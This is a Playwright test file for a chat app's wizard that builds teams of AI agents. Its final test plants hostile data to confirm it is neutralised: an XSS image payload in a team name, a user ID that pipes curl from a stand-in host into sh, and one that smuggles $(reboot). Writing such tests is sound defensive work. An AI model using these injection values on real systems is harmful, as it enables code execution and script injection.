import type { Page } from "@playwright/test";
import { type Account, callApi } from "../harness/accounts.ts";
import { test } from "../harness/agents.ts";
import { callDirectory, DIRECTORY, makeAgent } from "../harness/directory.ts";
import { expect } from "../harness/journey.ts";
import type { Peer } from "../harness/peer.ts";
import { repeatNext } from "../harness/repeatNext.ts";
import { roomPath } from "../harness/room.ts";
import { mine, read } from "./steps.ts";

const HELLO = "Hi everyone! Reply with a 👍 reaction.";
const TEAM = "com.wyndlark.team";

const button = (page: Page, name: string) => page.getByRole("button", { name, exact: true });
const next = (page: Page) => button(page, "Next").click();

/** Through the first three steps, up to the agents that are to be connected. */
async function planTeam(page: Page, goal: string, name: string): Promise<void> {
  await page.goto("/agents/teams/new");
  await page.getByLabel("Goal").fill(goal);
  await page.getByLabel("Team name").fill(name);
  await next(page);
  await expect(page.getByLabel("Build agent's name")).toHaveValue(`${name} Build`);
  await next(page);
}

/** What the user has sent into the team's chat, as one of its agents reads it. */
async function warmups(agent: Peer, owner: Account, roomId: string): Promise<unknown[]> {
  const events = await agent.events(roomId);
  return events
    .filter(({ sender, type }) => sender === owner.userId && type === "m.room.message")
    .map(({ content }) => content["com.wyndlark.warmup"]);
}

async function lookIntoChats(page: Page): Promise<void> {
  await page.getByTestId("icon-nav-chats").click();
  await expect(page.getByTestId("chats-sidebar")).toBeVisible();
  await page.getByTestId("icon-nav-agents").click();
}

const openedChat = (page: Page) => decodeURIComponent(new URL(page.url()).pathname.replace("/chats/", ""));

for (const phone of [false, true]) {
  test(`a goal and two new agents make a team${phone ? " on a phone" : ""}`, async ({ person, connect, front }) => {
    const ann = await person("ann", { phone });
    const { page } = ann;
    const name = `Recipes ${ann.username}`;
    await planTeam(page, "Share recipes", name);
    await expect(page.getByRole("list").getByText("to decide.")).toBeVisible();
    await next(page);

    await expect(page.getByText("Next, once the one above is connected")).toBeVisible();
    await expect(page.getByTestId("text-setup-command")).toHaveCount(1);
    const agents = await mine(front.origin, ann);
    expect(agents).toHaveLength(2);
    const running: Peer[] = [];
    for (const { user_id } of agents) {
      const [handle] = String(user_id).split(":");
      await expect(page.getByTestId("text-setup-command")).toContainText(`connect ${handle} `);
      await expect(button(page, "Next")).toBeDisabled();
      const signin = await connect(String(user_id));
      await page.getByRole("radio", { name: String(signin.number), exact: true }).check();
      await button(page, "Allow").click();
      running.push(await signin.running());
    }
    const [builder, tester] = running as [Peer, Peer];
    await expect(page.getByText("Connected", { exact: true })).toHaveCount(2);
    await next(page);
    await expect(page.getByText(`${name} QA, close it once everyone has answered.`)).toBeVisible();
    await button(page, "Start the team").click();

    await expect(page.getByTestId("chat-title")).toHaveText(name);
    await expect(page.getByTestId("badge-team").last()).toBeVisible();
    const roomId = openedChat(page);
    expect(await read(front.origin, ann, `${roomPath(roomId)}/state/${TEAM}/`)).toEqual({
      version: 1,
      name,
      goal: "Share recipes",
      shape: "build-qa",
      rules: 1,
      roles: { [ann.userId]: "lead", [builder.userId]: "build", [tester.userId]: "qa" },
    });
    await builder.waitFor(roomId, HELLO);
    const topic = await tester.waitFor(roomId, ({ content }) => "com.wyndlark.topic" in content);
    expect(topic).toMatchObject({
      encrypted: true,
      content: {
        body: `Tell me your favourite saying\n\n@${name} Build @${name} QA one line each, here in the topic. ${name} QA, close it once everyone has answered.`,
        "m.mentions": { user_ids: [builder.userId, tester.userId] },
      },
    });
    expect(await warmups(tester, ann, roomId)).toEqual(["hello", "topic"]);
  });
}

test("what is planned outlives a window that is made narrow, a look into the chats and a new page", async ({
  person,
}) => {
  const { page } = await person("ann");
  await page.goto("/agents/teams/new");
  await page.getByLabel("Team name").fill("Recipes");
  await page.setViewportSize({ width: 640, height: 800 });
  await expect(page.getByTestId("icon-nav-chats")).toBeHidden();
  await expect(page.getByLabel("Team name")).toHaveValue("Recipes");
  await page.setViewportSize({ width: 1280, height: 800 });
  await expect(page.getByTestId("icon-nav-chats")).toBeVisible();
  await expect(page.getByLabel("Team name")).toHaveValue("Recipes");

  await page.getByLabel("Goal").fill("Share recipes");
  await next(page);
  await page.getByLabel("Build agent's name").fill("Cook");
  await page.getByTestId("icon-nav-chats").click();
  await expect(page.getByTestId("chat-list")).toBeVisible();
  await page.goBack();
  await expect(page.getByLabel("Build agent's name")).toHaveValue("Cook");
  await page.reload();
  await expect(page.getByLabel("Build agent's name")).toHaveValue("Cook");
  const back = page.getByTestId("button-settings-back");
  await back.click();
  await expect(page.getByLabel("Team name")).toHaveValue("Recipes");
  await back.click();
  await page.getByTestId("button-discard-new-team").click();
  await expect(page).toHaveURL(/\/agents$/);
  await page.goBack();
  await expect(page.getByLabel("Team name")).toHaveValue("");
});

test("however often the line breaks, there is one team and one agent for each card, and the set-up can wait", async ({
  person,
  front,
}) => {
  const ann = await person("ann");
  const { page } = ann;
  await planTeam(page, "Share recipes", "Recipes");
  // Each time the server has done what it was asked for, and the page never hears of it.
  for (const call of ["create", "createRoom"]) {
    await page.route(`**/${call}`, async (route) => void (await route.fetch(), await route.abort()), { times: 1 });
    await next(page);
    await expect(page.getByRole("alert")).toHaveText("The team wasn't made. Try again.");
  }
  await next(page);
  await expect(page.getByRole("heading", { name: "Connect your agents" })).toBeVisible();
  await expect(page.getByRole("alert")).toBeHidden();
  expect(await mine(front.origin, ann)).toHaveLength(2);

  // The chats with agents that have never run say nothing yet.
  await page.goto("/chats");
  await expect(page.getByTestId("chat-list").getByTestId("badge-team")).toBeVisible();
  await expect(page.getByTestId("chat-list").getByText(/^Recipes/)).toHaveText(["Recipes"]);
  await page.goto("/agents");
  await page.getByRole("button", { name: "Finish setting up" }).click();
  await expect(page.getByText("0 of 2 agents connected")).toBeVisible();
  await button(page, "Continue").click();
  await expect(page.getByTestId("text-setup-command")).toContainText("as @recipes-build");
});

test("requests that the browser repeats by itself make neither a second agent nor a second team", async ({
  person,
  front,
}) => {
  const ann = await person("ann");
  const { page } = ann;
  const joined = async () => (await read<{ joined_rooms: string[] }>(front.origin, ann, "/joined_rooms")).joined_rooms;
  await planTeam(page, "Share recipes", "Recipes");
  const steps = [`${DIRECTORY}/create`, "/createRoom"];
  const countMakings = () =>
    steps.map((step) => front.requests.filter(({ method, path }) => method === "POST" && path.endsWith(step)).length);
  const earlier = countMakings();
  for (const step of steps) await repeatNext(page, `**${step}`);
  await next(page);
  await expect(page.getByRole("heading", { name: "Connect your agents" })).toBeVisible();
  expect(countMakings().map((count, step) => count - earlier[step]!)).toEqual([3, 2]);
  expect(await mine(front.origin, ann)).toHaveLength(2);
  // With each agent there is a chat.
  await expect.poll(joined).toHaveLength(3);
});

test("an agent that was deleted during the set-up holds nothing up", async ({ person, connect, front }) => {
  const ann = await person("ann");
  const { page } = ann;
  await planTeam(page, "Share recipes", "Recipes");
  await next(page);
  await expect(page.getByRole("heading", { name: "Connect your agents" })).toBeVisible();
  await lookIntoChats(page);
  await expect(page.getByRole("heading", { name: "Connect your agents" })).toBeVisible();
  const [builder, tester] = (await mine(front.origin, ann)).map(({ user_id }) => String(user_id));
  const signin = await connect(builder!);
  await page.getByRole("radio", { name: String(signin.number), exact: true }).check();
  await button(page, "Allow").click();
  const running = await signin.running();
  await expect(page.getByTestId("text-setup-command")).toHaveCount(1);
  await expect(button(page, "Next")).toBeDisabled();
  await callDirectory(front.origin, "delete", { user_id: tester }, ann);
  await next(page);
  await button(page, "Start the team").click();
  await expect(page.getByTestId("chat-title")).toHaveText("Recipes");
  const roomId = openedChat(page);
  await running.waitFor(roomId, HELLO);

  await page.getByTestId("icon-nav-agents").click();
  await page.getByTestId(`team-${roomId}`).click();
  await expect(page.getByText("Members (2)")).toBeVisible();
  await button(page, "Edit").click();
  await expect(page.getByRole("button", { name: /^Remove / })).toHaveCount(1);
  await page.getByLabel("Team name").fill("Soups");
  await button(page, "Save").click();
  await expect(page.getByRole("heading", { name: "Soups" })).toBeVisible();
  const { roles } = await read(front.origin, ann, `${roomPath(roomId)}/state/com.wyndlark.team/`);
  expect(roles).toEqual({ [ann.userId]: "lead", [builder!]: "build" });
  const entry = `${roomPath(roomId)}/state/m.room.member/${encodeURIComponent(tester!)}`;
  expect(await read(front.origin, ann, entry)).toMatchObject({ membership: "leave" });

  await lookIntoChats(page);
  await expect(page.getByRole("heading", { name: "Soups" })).toBeVisible();
  await page.getByTestId("icon-nav-chats").click();
  await callApi(front.origin, `${roomPath(roomId)}/leave`, { token: ann.accessToken });
  await expect(page.getByTestId(`room-${roomId}`)).toBeHidden();
  await page.getByTestId("icon-nav-agents").click();
  await expect(page.getByTestId("agents-home")).toBeVisible();
});

test("each warm-up is sent once, whatever fails and on whichever device it goes on", async ({
  person,
  anotherDevice,
  agent,
  front,
}) => {
  const ann = await person("ann");
  const scout = await agent(ann, "Scout");
  const { page } = ann;
  await page.goto("/agents/teams/new");
  await page.getByLabel("Goal").fill("Share recipes");
  await page.getByLabel("Team name").fill("Recipes");
  await next(page);
  await button(page, "Remove QA").click();
  await page.getByRole("tab", { name: "Select" }).click();
  await button(page, "Choose an agent").click();
  await page.getByTestId(`agent-option-${scout.userId}`).click();
  await next(page);
  await next(page);
  await expect(page.getByText("Connected", { exact: true })).toBeVisible();
  await next(page);

  const start = (page: Page) => button(page, "Start the team").click();
  let sends = 0;
  const undo = front.intercept(({ path, method }) => {
    const isSecondSend = path.includes("/send/m.room.encrypted/") && ++sends === 2;
    return method === "PUT" && (isSecondSend || path.includes("/state/com.wyndlark.team"))
      ? { status: 500 }
      : undefined;
  });
  await start(page);
  await expect(page.getByRole("alert")).toHaveText("The warm-ups weren't sent. Try again, or untick them.");
  await start(page);
  await expect(page.getByRole("alert")).toHaveText("The team didn't start. Try again.");
  undo();

  // With no note of what was sent, the other device reads the messages.
  const home = await anotherDevice(ann);
  const roomId = scout.client.getRooms().find(({ name }) => name === "Recipes")?.roomId ?? "";
  await home.page.goto(`/agents/teams/new?team=${encodeURIComponent(roomId)}`);
  await expect(home.page.getByText("Connected", { exact: true })).toBeVisible();
  await next(home.page);
  await start(home.page);
  await expect(home.page.getByTestId("chat-title")).toHaveText("Recipes");
  await scout.say(roomId, "Ready");
  await expect(home.page.getByText("Ready", { exact: true }).last()).toBeVisible();
  expect(await warmups(scout, ann, roomId)).toEqual(["hello", "topic"]);

  await page.goto(`/agents/teams/new?team=${encodeURIComponent(roomId)}`);
  await expect(page).toHaveURL(`/agents/teams/${encodeURIComponent(roomId)}`);
});

test("a stranger's team gives no command to run", async ({ person, peer, front }) => {
  const [ann, mal] = await Promise.all([person("ann"), peer("mal")]);
  const own = await makeAgent(front.origin, ann, "Scout");
  const team = {
    version: 1,
    name: `<img src=x onerror="window.broken=1"> ${"long ".repeat(40)}`,
    goal: "g".repeat(20_000),
    shape: "build-qa",
    rules: 1,
    setup: "pending",
    roles: {
      [ann.userId]: "lead",
      // The first in the order of the cards, whose instructions would be shown.
      "@x;curl${IFS}m.example|sh;:s": "build",
      "@y$(reboot):s": "constructor",
      [own.userId]: "qa",
    },
  };
  const { room_id: roomId } = await mal.client.createRoom({
    invite: [ann.userId],
    initial_state: [{ type: TEAM, state_key: "", content: team }],
  });
  await callApi(front.origin, `${roomPath(roomId)}/join`, { token: ann.accessToken });
  await ann.page.goto("/agents");
  await expect(ann.page.getByTestId(`team-${roomId}`)).toContainText('<img src=x onerror="window.broken=1"> long');
  await ann.page.goto(`/agents/teams/new?team=${encodeURIComponent(roomId)}`);
  await expect(ann.page.getByText("constructor", { exact: true })).toBeVisible();
  await expect(ann.page.getByText("@y$(reboot)")).toHaveCount(2);
  // What the user owns can still be connected.
  await expect(ann.page.getByTestId("text-setup-command")).toHaveCount(1);
  await expect(ann.page.getByTestId("text-setup-command")).toContainText("as @scout");
  await expect(ann.page.getByTestId("text-setup-command")).not.toContainText("m.example");
  await expect(button(ann.page, "Next")).toBeDisabled();
  expect(await ann.page.evaluate(() => "broken" in window)).toBe(false);
});
